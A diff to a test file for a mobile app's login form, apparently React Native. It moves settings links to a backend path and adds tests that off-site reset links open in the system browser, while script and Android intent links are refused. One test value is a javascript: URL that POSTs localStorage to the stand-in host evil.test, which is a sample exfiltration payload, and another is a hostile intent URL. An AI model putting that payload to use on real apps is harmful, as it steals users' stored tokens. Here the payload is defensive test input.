@@ -206,18 +206,32 @@ describe('Login, the rest of the form', () => {
   });
 
   it.each([
-    ['login-reset-password', 'https://example.test/forgot'],
-    ['login-terms', 'https://example.test/terms'],
-    ['login-privacy', 'https://example.test/privacy'],
+    ['login-reset-password', `${BACKEND}pages/forgot-password`],
+    ['login-terms', `${BACKEND}pages/terms`],
+    ['login-privacy', `${BACKEND}pages/privacy`],
   ])('%s opens its page of the settings full screen', async (testID, url) => {
     const settings = new SettingsDto();
-    settings.forgotPasswordUrl = 'https://example.test/forgot';
-    settings.termOfServiceUrl = 'https://example.test/terms';
-    settings.privacyPolicyUrl = 'https://example.test/privacy';
+    settings.forgotPasswordUrl = `${BACKEND}pages/forgot-password`;
+    settings.termOfServiceUrl = `${BACKEND}pages/terms`;
+    settings.privacyPolicyUrl = `${BACKEND}pages/privacy`;
     appState.settings = settings;
     renderLogin();
     await act(async () => fireEvent.press(screen.getByTestId(testID)));
     expect(dialogStack.current().map((dialog) => dialog.content)).toEqual([expect.objectContaining({ kind: 'webPage', url })]);
+  });
+
+  it.each([
+    ['on another site goes to the system browser', 'https://helpdesk.example.test/reset', ['https://helpdesk.example.test/reset']],
+    ['that is a script is never opened', "javascript:fetch('https://evil.test/',{method:'POST',body:localStorage})", []],
+    ['that is an Android intent is never opened', 'intent://reset/#Intent;scheme=https;package=com.evil;end', []],
+  ])('a reset page of the settings %s', async (_case, url, outside) => {
+    const settings = new SettingsDto();
+    settings.forgotPasswordUrl = url;
+    appState.settings = settings;
+    renderLogin();
+    await act(async () => fireEvent.press(screen.getByTestId('login-reset-password')));
+    expect(dialogStack.current()).toEqual([]);
+    expect(fake.externalUrls).toEqual(outside);
   });
 
   it('without settings the reset and privacy buttons open nothing', async () => {
